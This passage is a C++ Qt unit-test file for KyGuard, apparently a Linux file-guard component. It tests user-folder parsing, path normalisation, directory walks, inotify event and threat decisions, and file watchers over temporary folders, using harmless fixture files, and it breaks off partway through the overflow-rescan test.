// KyGuard's logic without its loop: the places it derives from the user's folders,
// the walks and watches over a temporary tree, the event and answer decisions, the
// notices and replies, the accepted start-up state and the volume bookkeeping.
#include <fcntl.h>
#include <poll.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTemporaryDir>
#include <QtTest>

#include <algorithm>
#include <fstream>
#include <functional>
#include <set>

#include "product/guard/baseline.h"
#include "product/guard/decide.h"
#include "product/guard/notice.h"
#include "product/guard/places.h"
#include "product/guard/switches.h"
#include "product/guard/tree_walk.h"
#include "product/guard/volumes.h"
#include "product/guard/watcher.h"
#include "product/settings/settings.h"
#include "product/store/store.h"
#include "sdk/scan_dispatch_adapter.h"
#include "sdk/settings_interface.h"

using namespace kyguard;

// Lets EventAction serve as a QTest data column in decideEvent_data.
Q_DECLARE_METATYPE(EventAction)

namespace {

// Replaces any existing content, and returns true only when the stream is still good after
// closing, so a failed write also makes it return false.
bool Write(const std::string& path, const std::string& data) {
    std::ofstream out(path, std::ios::binary | std::ios::trunc);
    out << data;
    out.close();
    return out.good();
}

// Reads the whole file as raw bytes; a missing file gives an empty string.
std::string Read(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
}

bool MakeDirs(const std::string& dir) {
    return QDir().mkpath(QString::fromStdString(dir));
}

// What a watcher hands on, in order.
struct Recorder : WatchSink {
    // One hand-on from the watcher: the kind, the path (or the reason for a rescan), and the depth
    // for folders.
    struct Call {
        std::string what;  // "scan", "check", "folder", "rescan"
        std::string path;
        int depth = 0;
    };
    std::vector<Call> calls;
    // CheckEntry is recorded as "check" and every other action as "scan"; the watcher index
    // argument is ignored.
    void OnEntry(std::size_t, const std::string& path, EventAction action) override {
        calls.push_back({action == EventAction::CheckEntry ? "check" : "scan", path, 0});
    }
    void OnFolder(std::size_t, std::size_t, const std::string& folder, int depth) override {
        calls.push_back({"folder", folder, depth});
    }
    // The rescan reason is stored in `path`, so Has("rescan", reason) works the same way as for
    // entries.
    void OnRescan(std::size_t, const std::string& why) override {
        calls.push_back({"rescan", why, 0});
    }
    // Matches any recorded call, whatever its position in the list.
    bool Has(const std::string& what, const std::string& path) const {
        return std::any_of(calls.begin(), calls.end(),
                           [&](const Call& c) { return c.what == what && c.path == path; });
    }
};

// Hands the watcher its events until `done` holds or the time is up.
bool Pump(PlaceWatcher& w, const std::function<bool()>& done, int timeoutMs = 3000) {
    QElapsedTimer timer;
    timer.start();
    // The condition is tested before each poll, so the function returns at once if it already
    // holds. A 50 ms poll means the time limit is checked at least that often, and OnReadable is
    // called only when the watcher's descriptor has something to read.
    while (!done()) {
        if (timer.elapsed() > timeoutMs) {
            return false;
        }
        pollfd p{w.Fd(), POLLIN, 0};
        if (poll(&p, 1, 50) > 0) {
            w.OnReadable();
        }
    }
    return true;
}

// Lets the events of what was just done arrive and be handled.
void Settle(PlaceWatcher& w) {
    // The condition never holds, so this always runs for the full 200 ms and its result is
    // ignored.
    Pump(
        w, [] { return false; }, 200);
}

}  // namespace

// QtTest calls init before each test function, so every slot starts with a new, empty temporary
// folder; replacing `m_dir` deletes the previous one.
class GuardUnitsTest : public QObject {
    Q_OBJECT

private slots:
    void init();

    void userDirs_data();
    void userDirs();
    void userFoldersFallBackAndSwitchOff();
    void placesPerSwitch();
    void normalize_data();
    void normalize();

    void walkLimitsAndLinks();
    void walkOwnFilesOnly();

    void decideEvent_data();
    void decideEvent();
    void decideThreatAndReply();

    void watcherNewFileAndFolders();
    void watcherWaitsForMissingRoot();
    void watcherRootDeletedAndBack();
    void watcherFolderMovedOutAndIn();
    void watcherNameFilterAndExclusion();
    void watcherOverflowRescans();

    void noticeJson_data();
    void noticeJson();
    void language();
    void replies_data();
    void replies();
    void base64_data();
    void base64();

    void baselineAcceptCompareUndo();
    void baselineLinksAndAddedFiles();
    void baselinePersistsAndRefusesDamagedCopy();

    void mountInfo();
    void removableVolume_data();
    void removableVolume();
    void volumeTracker();

    void switchesFromTheStore();

private:
    std::unique_ptr<QTemporaryDir> m_dir;
    std::string m_root;
};

void GuardUnitsTest::init() {
    m_dir = std::make_unique<QTemporaryDir>();
    QVERIFY(m_dir->isValid());
    m_root = m_dir->path().toStdString();
}

// ---- places ----

void GuardUnitsTest::userDirs_data() {
    // Every row is parsed with "/h" as the home folder, and the key is looked up without the
    // `XDG_` prefix and `_DIR` suffix.
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("key");
    QTest::addColumn<QString>("expected");  // "-" for none
    QTest::newRow("home relative") << "XDG_DOWNLOAD_DIR=\"$HOME/Downloads\"\n"
                                   << "DOWNLOAD"
                                   << "/h/Downloads";
    QTest::newRow("localised, spaces") << "  XDG_DESKTOP_DIR = \"$HOME/桌面\"  \n"
                                       << "DESKTOP"
                                       << "/h/桌面";
    QTest::newRow("absolute") << "XDG_DOCUMENTS_DIR=\"/data/docs/\""
                              << "DOCUMENTS"
                              << "/data/docs";
    // A value that is the home folder itself is still returned as "/h";
    // userFoldersFallBackAndSwitchOff shows that ResolveUserFolders then treats that folder as not
    // set.
    QTest::newRow("switched off") << "XDG_DOWNLOAD_DIR=\"$HOME/\""
                                  << "DOWNLOAD"
                                  << "/h";
    QTest::newRow("relative refused") << "XDG_DOWNLOAD_DIR=\"Downloads\""
                                      << "DOWNLOAD"
                                      << "-";
    QTest::newRow("unquoted refused") << "XDG_DOWNLOAD_DIR=$HOME/Downloads"
                                      << "DOWNLOAD"
                                      << "-";
    QTest::newRow("comment") << "# XDG_DOWNLOAD_DIR=\"$HOME/x\""
                             << "DOWNLOAD"
                             << "-";
    // `$HOME` is replaced only when it is followed by "/" or ends the value, so "$HOMEX" counts as
    // a relative path and is refused.
    QTest::newRow("$HOMEX is no home") << "XDG_DOWNLOAD_DIR=\"$HOMEX/d\""
                                       << "DOWNLOAD"
                                       << "-";
    QTest::newRow("escaped quote") << "XDG_DOWNLOAD_DIR=\"$HOME/a\\\"b\""
                                   << "DOWNLOAD"
                                   << "/h/a\"b";
    // "/h/../../etc" folds to "/etc", so a value can point outside the home folder.
    QTest::newRow("dot-dot folded") << "XDG_DOWNLOAD_DIR=\"$HOME/../../etc\""
                                    << "DOWNLOAD"
                                    << "/etc";
}

void GuardUnitsTest::userDirs() {
    QFETCH(QString, text);
    QFETCH(QString, key);
    QFETCH(QString, expected);
    auto dirs = ParseUserDirs(text.toStdString(), "/h");
    auto it = dirs.find(key.toStdString());
    QCOMPARE(it == dirs.end() ? QString("-") : QString::fromStdString(it->second), expected);
}

// Without `user-dirs.dirs`, the three folders fall back to the usual English names under home.
// Once the file exists, its values replace them: two places may share one folder, and a place set
// to home itself becomes empty. With home at "/", not even the fallback gives a downloads folder.
void GuardUnitsTest::userFoldersFallBackAndSwitchOff() {
    Environment env;
    env.home = m_root + "/home";
    env.configHome = env.home + "/.config";
    QVERIFY(MakeDirs(env.configHome));
    UserFolders f = ResolveUserFolders(env);
    QCOMPARE(f.downloads, env.home + "/Downloads");
    QCOMPARE(f.desktop, env.home + "/Desktop");
    QCOMPARE(f.documents, env.home + "/Documents");
    QVERIFY(Write(env.configHome + "/user-dirs.dirs",
                  "XDG_DOWNLOAD_DIR=\"$HOME/下载\"\nXDG_DESKTOP_DIR=\"$HOME/\"\n"
                  "XDG_DOCUMENTS_DIR=\"$HOME/下载\"\n"));
    f = ResolveUserFolders(env);
    QCOMPARE(f.downloads, env.home + "/下载");
    QVERIFY(f.desktop.empty());  // set to home itself: not watched at all
    QCOMPARE(f.documents, env.home + "/下载");
    env.home = "/";
    QVERIFY(ResolveUserFolders(env).downloads.empty());
}

// `tmpDirs` is the test root, which contains the home, program and data folders, so the
// temporary-folder place has to list all three as excluded. That place is named after the base
// name of its folder, watches only the user's own files, and uses the NewFiles monitor.
void GuardUnitsTest::placesPerSwitch() {
    Environment env;
    env.home = m_root + "/home";
    env.configHome = env.home + "/.config";
    env.programDir = m_root + "/app";
    env.dataDir = m_root + "/app/data";
    env.tmpDirs = {m_root};  // the home and the program's folder lie below it
    env.etcDir = m_root + "/etc";
    std::vector<Place> places = BuildPlaces(env);
    auto find = [&](const std::string& name) -> const Place* {
        for (const Place& p : places) {
            if (p.name == name) {
                return &p;
            }
        }
        return nullptr;
    };
    const Place* downloads = find("downloads");
    QVERIFY(downloads != nullptr);
    QCOMPARE(int(downloads->monitor), int(Monitor::Downloads));
    QCOMPARE(downloads->roots.at(0).path, env.home + "/Downloads");
    QCOMPARE(int(find("desktop")->monitor), int(Monitor::NewFiles));
    QCOMPARE(int(find("documents")->monitor), int(Monitor::NewFiles));
    const Place* tmp = find(BaseName(m_root));
    QVERIFY(tmp != nullptr);
    QCOMPARE(int(tmp->monitor), int(Monitor::NewFiles));
    QVERIFY(tmp->roots.at(0).ownFilesOnly);
    for (const std::string& dir : {env.home, env.programDir, env.dataDir}) {
        QVERIFY2(std::find(tmp->excluded.begin(), tmp->excluded.end(), dir) != tmp->excluded.end(),
                 dir.c_str());
    }
    const Place* startup = find("startup");
    QCOMPARE(int(startup->kind), int(PlaceKind::StartUp));
    QCOMPARE(int(startup->monitor), int(Monitor::StartUp));
    std::set<std::string> roots;
    for (const Root& r : startup->roots) {
        roots.insert(r.path);
    }
    // The start-up place watches the autostart folder, the systemd user folder and the home folder
    // itself.
    QVERIFY(roots.count(env.configHome + "/autostart"));
    QVERIFY(roots.count(env.configHome + "/systemd/user"));
    QVERIFY(roots.count(env.home));
    QCOMPARE(int(find("tasks")->monitor), int(Monitor::TaskPlan));
    const Place* preload = find("preload");
    QCOMPARE(int(preload->kind), int(PlaceKind::Preload));
    // The preload place's root is limited to the single name `ld.so.preload`.
    QCOMPARE(preload->roots.at(0).names, std::vector<std::string>{"ld.so.preload"});
    // Every place keeps out of the product's own folders.
    for (const Place& p : places) {
        QVERIFY(std::find(p.excluded.begin(), p.excluded.end(), env.programDir) !=
                p.excluded.end());
    }
}

void GuardUnitsTest::normalize_data() {
    QTest::addColumn<QString>("in");
    QTest::addColumn<QString>("out");
    QTest::newRow("plain") << "/a/b"
                           << "/a/b";
    QTest::newRow("slashes and dots") << "//a/./b//"
                                      << "/a/b";
    QTest::newRow("up") << "/a/b/../c"
                        << "/a/c";
    QTest::newRow("above root") << "/../../x"
                                << "/x";
    QTest::newRow("root") << "/"
                          << "/";
}

void GuardUnitsTest::normalize() {
    QFETCH(QString, in);
    QFETCH(QString, out);
    QCOMPARE(QString::fromStdString(NormalizePath(in.toStdString())), out);
    // The check is done per path component: "/a/bc" is not inside "/a/b", but every absolute path
    // is inside "/".
    QVERIFY(IsWithin("/a/b/c", "/a/b"));
    QVERIFY(!IsWithin("/a/bc", "/a/b"));
    QVERIFY(IsWithin("/a", "/"));
}

// ---- walks ----

void GuardUnitsTest::walkLimitsAndLinks() {
    // The tree has three levels of folders under `a`, a folder `skip` that is excluded, a
    // folder-link `a/link` and a file-link `filelink` that both lead to `outside`. Each entry is
    // recorded with a d:, l: or f: prefix and its path relative to the start, so the start itself
    // shows as "d:".
    const std::string t = m_root + "/tree";
    QVERIFY(MakeDirs(t + "/a/b/c") && MakeDirs(t + "/skip/x") && MakeDirs(m_root + "/outside"));
    QVERIFY(Write(t + "/top.txt", "1") && Write(t + "/a/one.txt", "1") &&
            Write(t + "/a/b/two.txt", "2") && Write(t + "/a/b/c/three.txt", "3") &&
            Write(t + "/skip/x/no.txt", "no") && Write(m_root + "/outside/secret.txt", "s"));
    QVERIFY(symlink((m_root + "/outside").c_str(), (t + "/a/link").c_str()) == 0);
    QVERIFY(symlink((m_root + "/outside/secret.txt").c_str(), (t + "/filelink").c_str()) == 0);
    auto list = [&](WalkOptions o) {
        std::set<std::string> seen;
        TreeWalk walk(t, o);
        for (WalkEntry e; walk.Next(&e);) {
            seen.insert((e.type == WalkEntry::Type::Folder    ? "d:"
                         : e.type == WalkEntry::Type::Symlink ? "l:"
                                                              : "f:") +
                        e.path.substr(t.size()));
        }
        return seen;
    };
    WalkOptions all;
    all.excluded = {t + "/skip"};
    std::set<std::string> seen = list(all);
    QVERIFY(seen.count("f:/a/b/c/three.txt"));
    QVERIFY(seen.count("d:"));  // the start itself
    QVERIFY(!seen.count("f:/skip/x/no.txt"));
    QVERIFY(!seen.count("d:/skip"));
    // Links are never followed, and yielded only when asked for.
    for (const std::string& s : seen) {
        QVERIFY2(s.find("secret") == std::string::npos && s.find("link") == std::string::npos,
                 s.c_str());
    }
    all.wantSymlinks = true;
    QVERIFY(list(all).count("l:/a/link"));
    QVERIFY(list(all).count("l:/filelink"));
    WalkOptions shallow;
    // Counting the start as depth 0, `maxDepth` 1 enters `a` and lists its files, but reports
    // neither `a/b` nor anything inside it.
    shallow.maxDepth = 1;
    seen = list(shallow);
    QVERIFY(seen.count("f:/a/one.txt"));
    QVERIFY(!seen.count("d:/a/b"));
    QVERIFY(!seen.count("f:/a/b/two.txt"));
    WalkOptions named;
    named.maxDepth = 0;
    // With `maxDepth` 0 and a name list, only the start and the named file are reported; the
    // folders `a` and `skip` are not.
    named.names = {"top.txt"};
    QCOMPARE(list(named), (std::set<std::string>{"d:", "f:/top.txt"}));
    // A start that is a file is that file; a start that is missing is nothing.
    TreeWalk one(t + "/top.txt", WalkOptions{});
    WalkEntry e;
    // A start that is a file gives exactly one File entry, and then Next returns false.
    QVERIFY(one.Next(&e) && e.type == WalkEntry::Type::File && !one.Next(&e));
    TreeWalk none(t + "/missing", WalkOptions{});
    QVERIFY(!none.Next(&e));
}

void GuardUnitsTest::walkOwnFilesOnly() {
    // chown to another user needs root, so the test is skipped otherwise.
    if (geteuid() != 0) {
        QSKIP("giving a file to another user needs root");
    }
    const std::string t = m_root + "/tmpw";
    QVERIFY(MakeDirs(t + "/theirs") && MakeDirs(t + "/mine"));
    QVERIFY(Write(t + "/their.txt", "x") && Write(t + "/mine/my.txt", "y") &&
            Write(t + "/theirs/inner.txt", "z"));
    QVERIFY(chown((t + "/their.txt").c_str(), 4242, 4242) == 0);
    QVERIFY(chown((t + "/theirs").c_str(), 4242, 4242) == 0);
    WalkOptions o;
    o.ownFilesOnly = true;
    // `uid` 0 is the owner being walked for, which matches the root user this test runs as.
    o.uid = 0;
    std::set<std::string> files;
    TreeWalk walk(t, o);
    for (WalkEntry e; walk.Next(&e);) {
        files.insert(e.path.substr(t.size()));
    }
    QVERIFY(files.count("/mine/my.txt"));
    QVERIFY(!files.count("/their.txt"));
    // `theirs/inner.txt` is still owned by root, yet it is not reported: a folder owned by another
    // user is not entered at all.
    QVERIFY(!files.count("/theirs/inner.txt"));
}

// ---- decisions ----

void GuardUnitsTest::decideEvent_data() {
    // Each row is an inotify mask and a name, the kind of place, a word that decideEvent turns
    // into EntryFacts, the folder's depth and the root's depth limit (-1 in every row where no
    // limit matters), whether the path is excluded, and the action expected.
    QTest::addColumn<uint>("mask");
    QTest::addColumn<QString>("name");
    QTest::addColumn<int>("kind");  // PlaceKind
    QTest::addColumn<QString>(
        "entry");  // "file", "empty", "link", "folder", "fifo", "gone", "theirs", "linked"
    QTest::addColumn<int>("depth");
    QTest::addColumn<int>("maxDepth");
    QTest::addColumn<bool>("excluded");
    QTest::addColumn<EventAction>("expected");
    const int files = int(PlaceKind::Files), startup = int(PlaceKind::StartUp);
    QTest::newRow("written") << uint(IN_CLOSE_WRITE) << "a" << files << "file" << 0 << -1 << false
                             << EventAction::ScanFile;
    QTest::newRow("moved in") << uint(IN_MOVED_TO) << "a" << files << "file" << 2 << -1 << false
                              << EventAction::ScanFile;
    // IN_CREATE with size 0 is ignored, while IN_CREATE with a nonzero size, or for a file with a
    // second hard link, is scanned straight away, since no later close-write may follow for it.
    QTest::newRow("created empty")
        << uint(IN_CREATE) << "a" << files << "empty" << 0 << -1 << false << EventAction::Ignore;
    QTest::newRow("created with bytes")
        << uint(IN_CREATE) << "a" << files << "file" << 0 << -1 << false << EventAction::ScanFile;
    QTest::newRow("hard link in") << uint(IN_CREATE) << "a" << files << "linked" << 0 << -1 << false
                                  << EventAction::ScanFile;
    QTest::newRow("vanished") << uint(IN_CLOSE_WRITE) << "a" << files << "gone" << 0 << -1 << false
                              << EventAction::Ignore;
    QTest::newRow("fifo") << uint(IN_CREATE) << "a" << files << "fifo" << 0 << -1 << false
                          << EventAction::Ignore;
    // A symlink is ignored in a file place but checked in a start-up place.
    QTest::newRow("link in downloads")
        << uint(IN_CREATE) << "a" << files << "link" << 0 << -1 << false << EventAction::Ignore;
    QTest::newRow("link in autostart") << uint(IN_CREATE) << "a" << startup << "link" << 0 << -1
                                       << false << EventAction::CheckEntry;
    QTest::newRow("start-up file written") << uint(IN_CLOSE_WRITE) << "a" << startup << "file" << 0
                                           << -1 << false << EventAction::CheckEntry;
    QTest::newRow("folder made") << uint(IN_CREATE | IN_ISDIR) << "d" << files << "folder" << 0
                                 << -1 << false << EventAction::AddFolder;
    // A folder at depth 1 under a limit of 3 is added, while one at depth 3 under a limit of 3 is
    // ignored, so a new folder is taken up only while its depth is below the limit.
    QTest::newRow("folder moved in") << uint(IN_MOVED_TO | IN_ISDIR) << "d" << files << "folder"
                                     << 1 << 3 << false << EventAction::AddFolder;
    QTest::newRow("folder too deep") << uint(IN_CREATE | IN_ISDIR) << "d" << files << "folder" << 3
                                     << 3 << false << EventAction::Ignore;
    QTest::newRow("another user's file") << uint(IN_CLOSE_WRITE) << "a" << files << "theirs" << 0
                                         << -1 << false << EventAction::Ignore;
    QTest::newRow("excluded") << uint(IN_CLOSE_WRITE) << "a" << files << "file" << 0 << -1 << true
                              << EventAction::Ignore;
    // IN_Q_OVERFLOW leads to a rescan of the whole place; IN_DELETE_SELF and IN_IGNORED both mean
    // the folder is gone, and IN_MOVE_SELF means it moved.
    QTest::newRow("overflow") << uint(IN_Q_OVERFLOW) << "" << files << "gone" << 0 << -1 << false
                              << EventAction::RescanPlace;
    QTest::newRow("folder deleted") << uint(IN_DELETE_SELF) << "" << files << "gone" << 0 << -1
                                    << false << EventAction::FolderGone;
    QTest::newRow("watch dropped")
        << uint(IN_IGNORED) << "" << files << "gone" << 0 << -1 << false << EventAction::FolderGone;
    QTest::newRow("folder moved") << uint(IN_MOVE_SELF) << "" << files << "gone" << 0 << -1 << false
                                  << EventAction::FolderMoved;
}

void GuardUnitsTest::decideEvent() {
    QFETCH(uint, mask);
    QFETCH(QString, name);
    QFETCH(int, kind);
    QFETCH(QString, entry);
    QFETCH(int, depth);
    QFETCH(int, maxDepth);
    QFETCH(bool, excluded);
    QFETCH(EventAction, expected);
    // A "gone" entry has `exists` false. Any entry that is not "empty" gets a nonzero size, only
    // "linked" has two links, and only "theirs" belongs to an owner other than `uid`.
    EntryFacts f;
    f.exists = entry != "gone";
    f.regular = entry == "file" || entry == "empty" || entry == "theirs" || entry == "linked";
    f.folder = entry == "folder";
    f.symlink = entry == "link";
    f.size = entry == "empty" ? 0 : 68;
    f.links = entry == "linked" ? 2 : 1;
    f.owner = entry == "theirs" ? 4242 : 1000;
    Root root("/r", maxDepth, {}, true);
    EventContext c;
    c.kind = PlaceKind(kind);
    c.root = &root;
    c.folderDepth = depth;
    c.uid = 1000;
    c.excluded = excluded;
    QCOMPARE(DecideEvent(mask, name.toStdString(), f, c), expected);
}

void GuardUnitsTest::decideThreatAndReply() {
    // With automatic disposal, files and archives are quarantined at once, but system files are
    // asked about. Every other rule, including the unknown value 7, also leads to asking.
    QCOMPARE(DecideThreat(kDisposeAutomatic, KY_HANDLE_FILE), ThreatAction::QuarantineNow);
    QCOMPARE(DecideThreat(kDisposeAutomatic, KY_HANDLE_ARCHIVE), ThreatAction::QuarantineNow);
    // A system file cannot be moved by the user's rights: asked about instead.
    QCOMPARE(DecideThreat(kDisposeAutomatic, KY_HANDLE_SYSTEM), ThreatAction::Ask);
    QCOMPARE(DecideThreat(kDisposeAsk, KY_HANDLE_FILE), ThreatAction::Ask);
    QCOMPARE(DecideThreat(kDisposeReport, KY_HANDLE_FILE), ThreatAction::Ask);
    QCOMPARE(DecideThreat(7, KY_HANDLE_FILE), ThreatAction::Ask);

    // An answer code is acted on only for the notice kind it belongs to. Codes of another kind,
    // and answers that only close, dismiss or ignore a notice, give None.
    QCOMPARE(DecideReply(NoticeKind::Threat, kOperateQuarantine), ReplyAction::Quarantine);
    QCOMPARE(DecideReply(NoticeKind::Threat, kOperateTrust), ReplyAction::Trust);
    QCOMPARE(DecideReply(NoticeKind::Threat, kOperateIgnore), ReplyAction::None);
    QCOMPARE(DecideReply(NoticeKind::Threat, kOperateClosed), ReplyAction::None);
    QCOMPARE(DecideReply(NoticeKind::Threat, kOperateDeleted), ReplyAction::None);
    // A code of another kind of notice does nothing here.
    QCOMPARE(DecideReply(NoticeKind::Threat, kOperateRemove), ReplyAction::None);
    QCOMPARE(DecideReply(NoticeKind::StartUp, kOperateKeep), ReplyAction::Accept);
    QCOMPARE(DecideReply(NoticeKind::StartUp, kOperateRemove), ReplyAction::Revert);
    QCOMPARE(DecideReply(NoticeKind::StartUp, kOperateQuarantine), ReplyAction::None);
    QCOMPARE(DecideReply(NoticeKind::Quarantined, kOperateQuarantine), ReplyAction::None);
}

// ---- watchers over a real tree ----

void GuardUnitsTest::watcherNewFileAndFolders() {
    // The root `dl` and the existing `dl/old` make two watches, and files already there are not
    // reported. A nested folder created all at once is reported as one folder, its top `n1`; after
    // settling, `n1`, `n2` and `n3` are also watched, giving 5.
    Place place;
    place.name = "downloads";
    place.roots = {Root(m_root + "/dl")};
    QVERIFY(MakeDirs(m_root + "/dl/old"));
    Recorder sink;
    PlaceWatcher w(0, place, getuid(), sink);
    QVERIFY(w.Start());
    QCOMPARE(w.WatchCount(), std::size_t(2));
    QVERIFY(sink.calls.empty());  // what was there before is not new
    QVERIFY(Write(m_root + "/dl/a.bin", "payload"));
    QVERIFY(Pump(w, [&] { return sink.Has("scan", m_root + "/dl/a.bin"); }));
    QVERIFY(Write(m_root + "/dl/old/b.bin", "payload"));
    QVERIFY(Pump(w, [&] { return sink.Has("scan", m_root + "/dl/old/b.bin"); }));
    // A deep folder made at once, with a file in it before any watch could be there:
    // the new folder is announced for a walk, and watched all the way down.
    QVERIFY(MakeDirs(m_root + "/dl/n1/n2/n3"));
    QVERIFY(Write(m_root + "/dl/n1/n2/n3/early.bin", "x"));
    QVERIFY(Pump(w, [&] { return sink.Has("folder", m_root + "/dl/n1"); }));
    Settle(w);
    QCOMPARE(w.WatchCount(), std::size_t(5));
    QVERIFY(Write(m_root + "/dl/n1/n2/n3/late.bin", "x"));
    QVERIFY(Pump(w, [&] { return sink.Has("scan", m_root + "/dl/n1/n2/n3/late.bin"); }));
    // Moved in from outside the place.
    QVERIFY(Write(m_root + "/outside.bin", "x"));
    // A rename from outside the place arrives as IN_MOVED_TO and is scanned like a newly written
    // file.
    QVERIFY(rename((m_root + "/outside.bin").c_str(), (m_root + "/dl/moved.bin").c_str()) == 0);
    QVERIFY(Pump(w, [&] { return sink.Has("scan", m_root + "/dl/moved.bin"); }));
}

void GuardUnitsTest::watcherWaitsForMissingRoot() {
    // At Start the root `.config/autostart` does not exist yet, so it is not live. When it
    // appears, its folder is reported so that the entry written with it gets walked, and later
    // entries in this StartUp place are reported as "check".
    Place place;
    place.name = "autostart";
    place.kind = PlaceKind::StartUp;
    place.roots = {Root(m_root + "/home/.config/autostart")};
    QVERIFY(MakeDirs(m_root + "/home"));
    Recorder sink;
    PlaceWatcher w(0, place, getuid(), sink);
    QVERIFY(w.Start());
    QVERIFY(!w.RootLive(0));
    // Made in one go, with the entry: the root is found and its content announced.
    QVERIFY(MakeDirs(m_root + "/home/.config/autostart"));
    QVERIFY(Write(m_root + "/home/.config/autostart/evil.desktop", "[Desktop Entry]"));
    QVERIFY(Pump(w, [&] { return w.RootLive(0); }));
    QVERIFY(sink.Has("folder", m_root + "/home/.config/autostart"));
    QVERIFY(Write(m_root + "/home/.config/autostart/second.desktop", "[Desktop Entry]"));
    QVERIFY(Pump(
        w, [&] { return sink.Has("check", m_root + "/home/.config/autostart/second.desktop"); }));
}

void GuardUnitsTest::watcherRootDeletedAndBack() {
    // Removing the root makes it not live. When the folder is made again it becomes live once
    // more, and new files in it are scanned.
    Place place;
    place.name = "downloads";
    place.roots = {Root(m_root + "/dl")};
    QVERIFY(MakeDirs(m_root + "/dl"));
    Recorder sink;
    PlaceWatcher w(0, place, getuid(), sink);
    QVERIFY(w.Start());
    QVERIFY(rmdir((m_root + "/dl").c_str()) == 0);
    QVERIFY(Pump(w, [&] { return !w.RootLive(0); }));
    QVERIFY(MakeDirs(m_root + "/dl"));
    QVERIFY(Pump(w, [&] { return w.RootLive(0); }));
    QVERIFY(Write(m_root + "/dl/again.bin", "x"));
    QVERIFY(Pump(w, [&] { return sink.Has("scan", m_root + "/dl/again.bin"); }));
}

// Moving `sub` out of the place drops its watch, from 2 to 1, and writes in it are then reported
// under neither path. Moved back under a new name, it is reported as a folder and watched again;
// renamed inside the place, its events carry the new name.
void GuardUnitsTest::watcherFolderMovedOutAndIn() {
    Place place;
    place.name = "downloads";
    place.roots = {Root(m_root + "/dl")};
    QVERIFY(MakeDirs(m_root + "/dl/sub") && MakeDirs(m_root + "/elsewhere"));
    Recorder sink;
    PlaceWatcher w(0, place, getuid(), sink);
    QVERIFY(w.Start());
    QCOMPARE(w.WatchCount(), std::size_t(2));
    QVERIFY(rename((m_root + "/dl/sub").c_str(), (m_root + "/elsewhere/sub").c_str()) == 0);
    QVERIFY(Pump(w, [&] { return w.WatchCount() == 1; }));
    QVERIFY(Write(m_root + "/elsewhere/sub/away.bin", "x"));
    Settle(w);
    QVERIFY(!sink.Has("scan", m_root + "/elsewhere/sub/away.bin"));
    QVERIFY(!sink.Has("scan", m_root + "/dl/sub/away.bin"));
    // Back in under another name: watched there, and its files announced.
    QVERIFY(rename((m_root + "/elsewhere/sub").c_str(), (m_root + "/dl/back").c_str()) == 0);
    QVERIFY(Pump(w, [&] { return sink.Has("folder", m_root + "/dl/back"); }));
    Settle(w);
    QVERIFY(Write(m_root + "/dl/back/here.bin", "x"));
    QVERIFY(Pump(w, [&] { return sink.Has("scan", m_root + "/dl/back/here.bin"); }));
    // Renamed inside the place: events come under the new name.
    QVERIFY(rename((m_root + "/dl/back").c_str(), (m_root + "/dl/renamed").c_str()) == 0);
    Settle(w);
    QVERIFY(Write(m_root + "/dl/renamed/new.bin", "x"));
    QVERIFY(Pump(w, [&] { return sink.Has("scan", m_root + "/dl/renamed/new.bin"); }));
}

void GuardUnitsTest::watcherNameFilterAndExclusion() {
    Place place;
    place.name = "startup";
    place.kind = PlaceKind::StartUp;
    // Depth 0 with a name list means only the home folder itself is watched, and only the listed
    // names are checked. `.bash_history` is ignored, and a new subfolder is never reported.
    place.roots = {Root(m_root + "/home", 0, {".bashrc", ".profile"})};
    place.excluded = {m_root + "/home/app"};
    QVERIFY(MakeDirs(m_root + "/home/app"));
    Recorder sink;
    PlaceWatcher w(0, place, getuid(), sink);
    QVERIFY(w.Start());
    QCOMPARE(w.WatchCount(), std::size_t(1));  // depth 0: the home folder alone
    QVERIFY(Write(m_root + "/home/.bash_history", "ls"));
    QVERIFY(Write(m_root + "/home/.bashrc", "alias x=y"));
    QVERIFY(Pump(w, [&] { return sink.Has("check", m_root + "/home/.bashrc"); }));
    QVERIFY(MakeDirs(m_root + "/home/newdir"));
    Settle(w);
    QVERIFY(!sink.Has("check", m_root + "/home/.bash_history"));
    QVERIFY(!sink.Has("folder", m_root + "/home/newdir"));

    Place files;
    files.name = "tmp";
    files.roots = {Root(m_root + "/t")};
    // The excluded `app` folder is not watched, so only one watch is placed, and writes inside it
    // (such as the store's `-wal` file) are never reported.
    files.excluded = {m_root + "/t/app"};
    QVERIFY(MakeDirs(m_root + "/t/app/data"));
    Recorder fileSink;
    PlaceWatcher fw(1, files, getuid(), fileSink);
    QVERIFY(fw.Start());
    QCOMPARE(fw.WatchCount(), std::size_t(1));  // the product's folder is never watched
    QVERIFY(Write(m_root + "/t/app/data/product.db-wal", "x"));
    QVERIFY(Write(m_root + "/t/seen.bin", "x"));
    QVERIFY(Pump(fw, [&] { return fileSink.Has("scan", m_root + "/t/seen.bin"); }));
    QVERIFY(!fileSink.Has("scan", m_root + "/t/app/data/product.db-wal"));
}

void GuardUnitsTest::watcherOverflowRescans() {
    // The place has one live root and one missing root.
    Place place;
    place.name = "downloads";
    place.roots = {Root(m_root + "/dl"), Root(m_root + "/missing")};
    QVERIFY(MakeDirs(m_root + "/dl/sub"));
    Recorder sink;
    PlaceWatcher w(0, place, getuid(), sink);
    QVERIFY(w.Start());
    // A folder made while events were lost is found by the rescan too: its events are
    // read away unhandled, as a full queue loses them.
    QVERIFY(MakeDirs(m_root + "/dl/sub/unseen"));
    QTest::qWait(100);
    char lost[4096];
    // Reads the pending events directly from the descriptor so the watcher never sees them. The
    // second read fails with EAGAIN, which shows the descriptor is non-blocking and now empty.
    QVERIFY(read(w.Fd(), lost, sizeof lost) > 0);
    QVERIFY(read(w.Fd(), lost, sizeof lost) < 0 && errno == EAGAIN);
    const std::size_t before = w.WatchCount();
    sink.calls.clear();
    // Feeds a simulated overflow. The rescan call comes first; then only the live root is walked
    // again, and it picks up the missed folder `unseen`, which adds exactly one watch.
    w.HandleEvent(-1, IN_Q_OVERFLOW, "");
    QVERIFY(!sink.calls.empty());
    QCOMPARE(sink.calls.front().what, std::string("rescan"));
    QVERIFY(sink.Has("folder", m_root + "/dl"));  // the live root, walked again
    QVERIFY(!sink.Has("folder", m_root + "/missing"));
    QCOMPARE(w.WatchCount(), before + 1);
    QVERIFY(Write(m_root + "/dl/sub/unseen/x.bin", "x"));
